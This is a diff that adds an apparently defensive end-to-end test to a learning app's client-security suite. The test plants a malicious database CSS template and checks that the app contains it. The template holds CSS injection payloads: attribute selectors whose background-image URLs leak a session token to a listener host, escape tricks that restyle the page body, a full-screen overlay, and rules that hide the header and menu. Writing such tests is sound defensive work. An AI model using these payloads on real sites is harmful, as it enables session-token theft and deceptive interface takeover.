@@ -10,6 +10,9 @@ import { SITE_PATHS } from '../../www/core/lib/site-calls';
 import { useStack } from '../support/stack';
 import { courseModule, goTo, loginAsStudent, logIn, withCore } from '../support/app';
 import { loginAndOpenCourse, press, row, waitForText } from './lesson-helpers';
+import { dataState } from '../../demo-site/functions/data';
+import { solidPng } from '../../demo-site/png';
+import { openDatabase, screen } from './data-helpers';
 
 /** Another loopback host that counts what reaches it. */
 async function listener(): Promise<{ url: string; hits: string[]; close(): Promise<void> }> {
@@ -55,6 +58,46 @@ function storedText(page: Page): Promise<string> {
     }
     return parts.join('\n');
   });
+}
+
+/** The session token of the site in use. */
+function tokenOf(page: Page): Promise<string> {
+  return withCore<string>(page, `return get('$vxSitesManager').getCurrentSite().getToken()`);
+}
+
+/**
+ * Where the page shows the token: every attribute and inline style of every element, in the
+ * document and in shadow roots, and the text of every style sheet.
+ */
+function tokenInPage(page: Page, token: string): Promise<string[]> {
+  return page.evaluate((t) => {
+    const found: string[] = [];
+    const visit = (root: Document | ShadowRoot) => {
+      for (const el of Array.from(root.querySelectorAll('*'))) {
+        for (const a of Array.from(el.attributes)) if (a.value.includes(t)) found.push(`<${el.localName} ${a.name}>`);
+        if (el instanceof HTMLStyleElement && (el.textContent ?? '').includes(t)) found.push('<style>');
+        if (el.shadowRoot) visit(el.shadowRoot);
+      }
+      for (const sheet of [...Array.from(root.styleSheets), ...(root.adoptedStyleSheets ?? [])]) {
+        let text = '';
+        try {
+          text = Array.from(sheet.cssRules).map((r) => r.cssText).join('\n');
+        } catch {
+          continue;
+        }
+        if (text.includes(t)) found.push(`sheet ${sheet.href ?? '(inline)'}`);
+      }
+    };
+    visit(document);
+    return found;
+  }, token);
+}
+
+/** Every address the page asks for, from now on. */
+function watchRequests(page: Page): string[] {
+  const urls: string[] = [];
+  page.on('request', (r) => urls.push(r.url()));
+  return urls;
 }
 
 describe('attacks on the client', () => {
@@ -270,5 +313,82 @@ describe('attacks on the client', () => {
     } finally {
       stack.site.addFunction('tool_mobile_get_public_config', () => config, true);
     }
+  });
+  describe('a database style sheet written to read the token and restyle the app', () => {
+    let spy: Awaited<ReturnType<typeof listener>>;
+    beforeAll(async () => {
+      spy = await listener();
+    });
+    afterAll(async () => {
+      await spy?.close();
+    });
+
+    /** What the sheet could change outside the database's area. */
+    const outside = (page: Page) =>
+      page.evaluate(() => {
+        const look = (el: Element | null) => {
+          if (!el) return 'missing';
+          const c = getComputedStyle(el);
+          return [c.display, c.visibility, c.backgroundColor, c.color, c.outlineStyle, c.position, c.opacity].join(' ');
+        };
+        const view = document.querySelectorAll('ui-view[name="site"]');
+        return {
+          html: look(document.documentElement),
+          body: look(document.body),
+          header: look(view[view.length - 1]?.querySelector('ion-header') ?? null),
+          menu: look(document.querySelector('ion-menu')),
+        };
+      });
+
+    it('keeps it inside the database: no token to another host, nothing outside restyled, its @media rules applied', async () => {
+      const db = dataState(stack.site).databases.find((d) => d.id === 1)!;
+      const before = db.templates.csstemplate;
+      const leaf = stack.site.addFile('13/mod_data/content/0/leaf.png', solidPng(16, [40, 160, 60]), 'image/png');
+      db.templates.csstemplate = [
+        `img[src*="token="]{background-image:url(${spy.url}/src-token)}`,
+        `a[href*="token="]{background-image:url(${spy.url}/href-token)}`,
+        `.flora-meta img{background-image:url(${spy.url}/any-image)}`,
+        '.flora-entry{content:"}"} body{background-color:rgb(255,0,0) !important}',
+        '.flora-entry{background:url(x})} html{outline:9px solid rgb(255,0,0)}',
+        '.flora-entry{body:has(&){color:rgb(255,0,0)} & h3{letter-spacing:3px}}',
+        '.flora-entry{position:fixed;inset:0;z-index:99999}',
+        'ion-header, ion-menu{display:none}',
+        '@media (max-width: 600px){.flora-entry h3{text-transform:uppercase}}',
+        '@media (min-width: 601px){.flora-entry h3{text-decoration-line:underline}}',
+        `.flora-intro{background-image:url("${leaf}")}`,
+      ].join('\n');
+      try {
+        const { page } = await stack.open();
+        const requests = watchRequests(page);
+        await page.setViewportSize({ width: 390, height: 844 });
+        await logIn(stack, page);
+        await page.locator('.vx-courses-mycourses').waitFor();
+        const clean = await outside(page);
+        await page.locator('.vx-courses-mycourses vx-course-list-progress', { hasText: 'Introduction to Botany' }).locator('.vx-course-card-link').click();
+        await page.locator('#vx-course-module-13 .vx-module-title').click();
+        await page.waitForURL(/#\/site\/mod_data/);
+        const h3 = screen(page).locator('.flora-entry h3').first();
+        // Its own rules apply, nested and phone ones included, and its picture comes from the app's copy.
+        const wait = { timeout: 10000 };
+        await expect.poll(() => h3.evaluate((el) => [getComputedStyle(el).letterSpacing, getComputedStyle(el).textTransform].join(' ')), wait).toBe('3px uppercase');
+        await expect.poll(() => screen(page).locator('.flora-intro').evaluate((el) => getComputedStyle(el).backgroundImage), wait).toMatch(/^url\("blob:/);
+        await expect.poll(() => screen(page).locator('.flora-meta img').first().evaluate((el: HTMLImageElement) => el.naturalWidth), wait).toBeGreaterThan(0);
+        expect(await screen(page).locator('.flora-entry').first().evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+        expect(await outside(page)).toEqual(clean);
+        await page.setViewportSize({ width: 1280, height: 800 });
+        await expect.poll(() => h3.evaluate((el) => [getComputedStyle(el).textTransform, getComputedStyle(el).textDecorationLine].join(' ')), wait).toBe('none underline');
+        await page.screenshot({ path: '/tmp/sec-data-css.png' });
+
+        const token = await tokenOf(page);
+        expect(await tokenInPage(page, token)).toEqual([]);
+        expect(spy.hits).toEqual([]);
+        const site = new URL(stack.siteUrl).origin;
+        expect(requests.filter((u) => u.startsWith(spy.url))).toEqual([]);
+        expect(requests.filter((u) => u.includes(token) && new URL(u).origin !== site)).toEqual([]);
+        await page.context().close();
+      } finally {
+        db.templates.csstemplate = before;
+      }
+    });
   });
 });
